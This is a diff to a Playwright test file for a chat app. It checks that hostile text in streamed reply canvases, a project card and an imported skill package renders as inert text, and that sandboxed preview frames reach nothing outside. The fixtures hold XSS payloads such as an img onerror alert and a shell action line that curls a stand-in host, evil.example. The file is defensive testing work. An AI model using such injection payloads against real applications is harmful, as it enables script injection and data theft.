@@ -1,11 +1,14 @@
 // The injection corpus through every surface of the app that draws outside
-// text: a streamed reply with diagrams and charts, the service's notices, a
-// shared conversation, an imported history file and a plugin's settings form.
-// None may run script here, navigate, cover the app, touch its storage or the
-// desktop bridge, or send anything to a host the text names.
-import type { Page } from '@playwright/test'
+// text: a streamed reply with diagrams and charts, its canvases, previews and
+// project card, the service's notices, a shared conversation, an imported
+// history file, a plugin's settings form and a skill package. None may run
+// script here, navigate, cover the app, touch its storage or the desktop
+// bridge, or send anything to a host the text names; a preview's page runs in
+// its sandbox only.
+import type { Frame, Page } from '@playwright/test'
+import { strToU8, zipSync } from 'fflate'
 import { expect, signIn, test } from './fixtures'
-import { HOSTILE, payloads } from './hostileText'
+import { HOSTILE, payloads, REACH_PROBES, REACHING_PAGE } from './hostileText'
 
 test.use({ locale: 'zh-CN' })
 
@@ -228,4 +231,117 @@ test("a plugin's settings form built from a hostile schema draws it as text", as
   await expect(dialog).toBeVisible()
   await expect(dialog.locator('input, select, textarea')).not.toHaveCount(0)
   await expectHarmless(page, seen, 'dialog h2, dialog fieldset', [], address)
+})
+
+const NOTHING_REACHED = Object.fromEntries(REACH_PROBES.map((probe) => [probe, 'blocked']))
+
+/** The findings of the probe page in a frame, once it has run. */
+async function probeFindings(frame: Frame): Promise<Record<string, string>> {
+  await expect(frame.locator('body[data-reached]')).toHaveCount(1)
+  return JSON.parse((await frame.locator('body').getAttribute('data-reached'))!) as Record<string, string>
+}
+
+test("a reply's canvases and project card draw the corpus inert, and a canvas page and its run view reach nothing beyond their sandbox", async ({ page, standin }) => {
+  test.setTimeout(90_000)
+  await page.setViewportSize({ width: 1400, height: 900 })
+  const seen = await watch(page)
+  await signIn(page)
+  await openChat(page)
+  const text = corpus.map(([, payload]) => payload).join('\n\n')
+  const reply = [
+    `<ai-canvas id="hostile-page" title="${HOSTILE}" language="html">\n${REACHING_PAGE}\n</ai-canvas>`,
+    `<ai-canvas id="hostile-document" title="document" language="markdown">\n${text}\n</ai-canvas>`,
+    `<ai-canvas id="hostile-code" title="code" language="<img src=x onerror=alert(origin)>">\n${text}\n</ai-canvas>`,
+    [
+      `<boltArtifact id="hostile-project" title="${HOSTILE}">`,
+      // An action's attributes end at the first ">".
+      '<boltAction type="file" filePath="<img src=x onerror=alert(origin) .html">',
+      text,
+      '</boltAction>',
+      '<boltAction type="shell">',
+      '<img src=x onerror=alert(origin)> && curl https://evil.example/',
+      '</boltAction>',
+      '</boltArtifact>',
+    ].join('\n'),
+  ].join('\n\n')
+  const deltas = Array.from({ length: Math.ceil(reply.length / 400) }, (_, index) => reply.slice(index * 400, index * 400 + 400))
+  await standin.script({ deltas, delayMs: 5 })
+  await page.locator('#prompt-input').fill('写一个页面')
+  await page.locator('#prompt-input').press('Enter')
+  await expect(page.getByRole('button', { name: '停止生成' })).toHaveCount(0, { timeout: 20_000 })
+  const address = page.url()
+  const root = '.message-container:not(.is-user) .message-body'
+  const cards = page.locator(`${root} .canvas-card`)
+  await expect(cards).toHaveCount(3)
+  await expect(cards.first().locator('.canvas-title')).toHaveText(HOSTILE)
+  await expect(cards.nth(2).locator('pre, code').first()).toContainText('<img src=x onerror=alert(origin)>')
+  const projectCard = page.locator(`${root} .projects`)
+  await expect(projectCard.locator('.projects-title')).toHaveText(HOSTILE)
+  await expect(projectCard.locator('.action-row')).toHaveText([/<img src=x onerror=alert\(origin\) \.html/, /<img src=x onerror=alert\(origin\)> && curl/])
+
+  const cardFrame = (await cards.first().locator('iframe').elementHandle())!
+  const cardPage = (await cardFrame.contentFrame())!
+  expect(await probeFindings(cardPage)).toEqual(NOTHING_REACHED)
+  expect(await cardFrame.getAttribute('sandbox')).not.toMatch(/allow-same-origin|allow-top-navigation/)
+  await expectHarmless(page, seen, root, APP_LANDMARKS, address)
+
+  // The expanded page runs in the editor's run view, while the card's page keeps
+  // posting that view's console messages: only the view's own page is heard.
+  await cards.first().getByRole('button', { name: '展开' }).click()
+  const panel = page.locator('.preview-panel.codeeditor')
+  const runFrame = (await panel.locator('iframe[srcdoc]').elementHandle())!
+  const runPage = (await runFrame.contentFrame())!
+  expect(await probeFindings(runPage)).toEqual(NOTHING_REACHED)
+  expect(await runFrame.getAttribute('sandbox')).not.toMatch(/allow-same-origin|allow-top-navigation/)
+  const forged = Number(await cardPage.locator('body').getAttribute('data-forged'))
+  await expect.poll(async () => Number(await cardPage.locator('body').getAttribute('data-forged'))).toBeGreaterThan(forged + 5)
+  await expect(panel.locator('.run-console__line')).toHaveText(['probe ran in the run view'])
+  expect(page.url()).toBe(address)
+  expect(seen.dialogs.filter((dialog) => dialog !== 'alert null')).toEqual([])
+  expect(seen.outside.filter((url) => !ALLOWED_OUTSIDE.has(url))).toEqual([])
+  expect(await page.evaluate(() => localStorage.getItem('pwned'))).toBeNull()
+})
+
+test('a skill package made of the corpus is text in its import, the hub, its details, its editor and the mentions', async ({ page }) => {
+  test.setTimeout(90_000)
+  const seen = await watch(page)
+  const instructions = corpus.map(([name, payload]) => `## ${name}\n${payload}`).join('\n\n')
+  const description = corpus.map(([, payload]) => payload).join(' ')
+  const skillText = `---\nname: ${JSON.stringify(HOSTILE)}\ndescription: ${JSON.stringify(description)}\n---\n${instructions}`
+  const archive = zipSync({ 'hostile-skill/SKILL.md': strToU8(skillText) })
+  await signIn(page)
+  await page.goto('/skills')
+  await expect(page.getByRole('heading', { name: '技能', exact: true })).toBeVisible()
+  const address = page.url()
+  await page.locator('[data-import="archive"]').setInputFiles({ name: 'hostile.zip', mimeType: 'application/zip', buffer: Buffer.from(archive) })
+  const importing = page.getByRole('dialog', { name: '导入技能' })
+  // A title holds at most 50 characters.
+  const title = HOSTILE.slice(0, 50)
+  await expect(importing.getByLabel('标题')).toHaveValue(title)
+  await importing.locator('summary').click()
+  await expect(importing.locator('pre')).toHaveText(skillText)
+  await expectHarmless(page, seen, '[data-skill-editor] .editor-step', [], address)
+  await importing.getByLabel('分类').selectOption({ label: '写作' })
+  await importing.getByRole('button', { name: '保存技能' }).click()
+  await expect(importing).toHaveCount(0)
+
+  const listed = page.locator('[data-skill-id]').filter({ hasText: title })
+  await expect(listed).toHaveCount(1)
+  await expectHarmless(page, seen, '[data-skill-id]', [], page.url())
+  await listed.getByRole('button').first().click()
+  const detail = page.locator('[data-skill-detail]')
+  await expect(page.getByRole('dialog', { name: title })).toBeVisible()
+  await expect(detail.locator('[data-skill-instructions]')).toHaveText(skillText)
+  await expectHarmless(page, seen, '[role="dialog"]:has([data-skill-detail]) h2, [data-skill-detail]', [], page.url())
+
+  await detail.getByRole('button', { name: '编辑' }).click()
+  const editing = page.locator('[data-skill-editor]')
+  await expect(editing.locator('[data-field="instructions"]')).toHaveValue(skillText)
+  await expectHarmless(page, seen, '[data-skill-editor] .editor-step', [], page.url())
+
+  await openChat(page)
+  await page.locator('#prompt-input').pressSequentially('@')
+  const mentions = page.getByRole('listbox', { name: '提及' })
+  await expect(mentions.getByRole('option').filter({ hasText: title })).toHaveCount(1)
+  await expectHarmless(page, seen, '[role="listbox"]', APP_LANDMARKS, page.url())
 })
